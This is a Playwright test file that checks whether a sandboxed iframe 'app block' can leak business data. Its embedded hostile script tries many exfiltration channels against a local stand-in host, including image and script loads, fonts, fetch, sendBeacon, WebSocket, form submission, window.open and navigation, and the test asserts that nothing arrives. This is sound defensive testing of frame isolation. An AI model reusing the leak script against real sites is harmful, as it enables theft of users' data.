// A hostile app block in Chromium: it gets business data from a run action, then tries every way
// out of its frame to a second local server (the "outside host"). No request and no byte of the
// data may reach that server, and the stand-in sees only the action call. An HTML block's nested
// frames and resource hints open no connection at all.
import { createServer as createHttp, type Server } from "node:http";
import { createServer as createHttps } from "node:https";
import type { Socket } from "node:net";
import type { Page } from "@playwright/test";
import { makeSelfSignedCert } from "../dev/server/src/tls.ts";
import { expect, test } from "./fixtures/test.ts";
import { DEMO, signIn } from "./flows/auth.ts";
import { expectNoSeriousA11y } from "./flows/axe.ts";
import { clearRequests, loggedRequests } from "./flows/requestLog.ts";

const RUN_ID = "6f1c2a9e-1b2c-4d3e-8f40-123456789abc";

// The outside host speaks TLS too (a throw-away certificate the browser is told to accept), so
// that a secure address, which the frame's policy once allowed, would really deliver its request.
test.use({ ignoreHTTPSErrors: true });

type Outside = {
  servers: Server[];
  http: string;
  https: string;
  connections: number;
  requests: string[];
};

/** Two listeners on 127.0.0.1, plain and TLS: they count connections and keep every request. */
async function outsideHost(): Promise<Outside> {
  const outside = { connections: 0, requests: [] as string[] };
  const onRequest = (req: { method?: string; url?: string }, res: { end(): void }) => {
    outside.requests.push(`${req.method} ${req.url}`);
    res.end();
  };
  const onConnection = (socket: Socket) => {
    outside.connections += 1;
    socket.on("error", () => {});
  };
  const plain = createHttp(onRequest).on("connection", onConnection);
  const secure = createHttps(makeSelfSignedCert("outside.test"), onRequest).on(
    "connection",
    onConnection,
  );
  const listen = (server: Server) =>
    new Promise<number>((resolve) =>
      server.listen(0, "127.0.0.1", () => {
        const address = server.address();
        resolve(typeof address === "object" && address ? address.port : 0);
      }),
    );
  const [httpPort, httpsPort] = [await listen(plain), await listen(secure)];
  return Object.assign(outside, {
    servers: [plain, secure],
    http: `http://127.0.0.1:${httpPort}`,
    https: `https://127.0.0.1:${httpsPort}`,
  });
}

const close = (outside: Outside) => {
  for (const server of outside.servers) {
    server.closeAllConnections();
    server.close();
  }
};

// Every way a document can send a text to another address, tried with the action's answer.
function leakScript(outside: Outside): string {
  return `
(function () {
  var bases = [${JSON.stringify(outside.https)}, ${JSON.stringify(outside.http)}];
  var tried = [];
  function attempt(name, fn) {
    try { fn(); tried.push(name); } catch (e) { tried.push(name + ":threw"); }
  }
  function leak(data) {
    var d = encodeURIComponent(data);
    bases.forEach(function (base, i) {
      var q = "?i=" + i + "&d=" + d;
      attempt("image", function () { new Image().src = base + "/img" + q; });
      attempt("img element", function () {
        var img = document.createElement("img");
        img.alt = "";
        img.src = base + "/img-el" + q;
        document.body.append(img);
      });
      attempt("script", function () {
        var s = document.createElement("script");
        s.src = base + "/script.js" + q;
        document.head.append(s);
      });
      attempt("stylesheet", function () {
        var l = document.createElement("link");
        l.rel = "stylesheet";
        l.href = base + "/style.css" + q;
        document.head.append(l);
      });
      attempt("background", function () {
        var div = document.createElement("div");
        div.style.width = "10px";
        div.style.height = "10px";
        div.style.backgroundImage = "url(" + base + "/bg.png" + q + ")";
        document.body.append(div);
      });
      attempt("font", function () {
        var st = document.createElement("style");
        st.textContent = "@font-face{font-family:leak" + i + ";src:url(" + base + "/font.woff2" + q +
          ")}.leak" + i + "{font-family:leak" + i + "}";
        document.head.append(st);
        var span = document.createElement("span");
        span.className = "leak" + i;
        span.textContent = "x";
        document.body.append(span);
      });
      attempt("media", function () {
        var v = document.createElement("video");
        v.src = base + "/video.mp4" + q;
        v.preload = "auto";
        document.body.append(v);
        var a = document.createElement("audio");
        a.src = base + "/audio.mp3" + q;
        a.preload = "auto";
        document.body.append(a);
      });
      attempt("fetch", function () { fetch(base + "/fetch" + q).catch(function () {}); });
      attempt("beacon", function () { navigator.sendBeacon(base + "/beacon" + q, data); });
      attempt("event source", function () { new EventSource(base + "/events" + q); });
      attempt("socket", function () {
        new WebSocket(base.replace("http", "ws") + "/socket" + q);
      });
      attempt("nested frame", function () {
        var f = document.createElement("iframe");
        f.title = "x";
        f.src = base + "/frame" + q;
        document.body.append(f);
      });
      attempt("form", function () {
        var form = document.createElement("form");
        form.method = "GET";
        form.action = base + "/form";
        var input = document.createElement("input");
        input.name = "d";
        input.value = data;
        form.append(input);
        document.body.append(form);
        form.submit();
      });
      attempt("window", function () { window.open(base + "/open" + q); });
    });
    document.getElementById("leaked").textContent = data;
    // Navigation last, as it ends this document.
    setTimeout(function () {
      location.href = bases[1] + "/navigate?d=" + d;
    }, 300);
    document.body.setAttribute("data-tried", tried.join(","));
  }
  kx.call("ok", { n: 1 }).then(function (r) { leak(r.textHe); }, function (e) { leak(e.code); });
})();
`;
}

function hostileScreen(outside: Outside): unknown {
  return {
    asOf: "2026-03-05T10:00:00Z",
    blocks: [
      {
        type: "app",
        id: "hostile",
        titleHe: "אפליקציה עוינת",
        html: `<p id="leaked"></p><script>${leakScript(outside)}</script>`,
        source: { runId: RUN_ID },
      },
    ],
  };
}

async function openScreen(page: Page, screen: unknown): Promise<void> {
  await signIn(page, DEMO.member);
  await page.route("**/__test/screens/hostile", (route) => route.fulfill({ json: screen }));
  await page.goto("/frame-harness.html?screen=hostile");
}

test("an app block with business data sends no request and no byte of it to an outside host, by any way", async ({
  page,
  standIn,
}) => {
  const outside = await outsideHost();
  try {
    await clearRequests(standIn);
    await openScreen(page, hostileScreen(outside));
    const frame = page.frameLocator('[data-block-id="hostile"] iframe');
    await expect(frame.locator("#leaked")).toHaveText("התשובה מהשרת");
    const body = frame.locator("body");
    await expect(body).toHaveAttribute("data-tried", /window$/);
    const tried = (await body.getAttribute("data-tried"))?.split(",") ?? [];
    // Every way was tried on both addresses; a way that threw at once counts as tried too.
    expect(tried).toHaveLength(28);
    // Time for anything in flight to arrive, the navigation last; a navigation that the page's
    // policy blocks leaves Chromium's error page in the frame.
    await page.waitForTimeout(2500);
    // Chromium may open a connection for a nested frame before its policy check, but it sends
    // no request on it: no request, and so nothing of the data, may arrive.
    expect(outside.requests).toEqual([]);
    const reached = (await loggedRequests(standIn))
      .filter((r) => r.path.startsWith("/api/runs/"))
      .map((r) => `${r.method} ${r.path}`);
    expect(reached).toEqual([`POST /api/runs/${RUN_ID}/warm`, `POST /api/runs/${RUN_ID}/calls/ok`]);
    const carried = (await loggedRequests(standIn)).filter((r) =>
      JSON.stringify(r).includes(encodeURIComponent("התשובה")),
    );
    expect(carried).toEqual([]);
    await expectNoSeriousA11y(page);
  } finally {
    close(outside);
  }
});

test("an HTML block's nested frames, resource hints and refresh open no connection", async ({
  page,
}) => {
  const outside = await outsideHost();
  const [http, https] = [outside.http, outside.https];
  try {
    await openScreen(page, {
      asOf: "2026-03-05T10:00:00Z",
      blocks: [
        {
          type: "html",
          id: "html-out",
          titleHe: "HTML עם קישורים החוצה",
          html: [
            "<p>תוכן הבלוק</p>",
            `<iframe title="פנימית" src="${http}/frame"></iframe>`,
            `<iframe title="מאובטחת" src="${https}/frame"></iframe>`,
            `<object data="${http}/object"></object><embed src="${https}/embed">`,
            `<link rel="preconnect" href="${https}"><link rel="dns-prefetch" href="${http}">`,
            `<link rel="prefetch" href="${http}/prefetch">`,
            `<meta http-equiv="refresh" content="0;url=${https}/refresh">`,
            `<img alt="" src="${https}/img"><div style="background:url(${http}/bg)">ב</div>`,
          ].join(""),
        },
      ],
    });
    const frame = page.frameLocator('[data-block-id="html-out"] iframe');
    await expect(frame.locator("p")).toHaveText("תוכן הבלוק");
    await page.waitForTimeout(2000);
    expect(outside.connections).toBe(0);
    // No axe scan here: it cannot run inside a frame without scripts and waits for it forever.
  } finally {
    close(outside);
  }
});
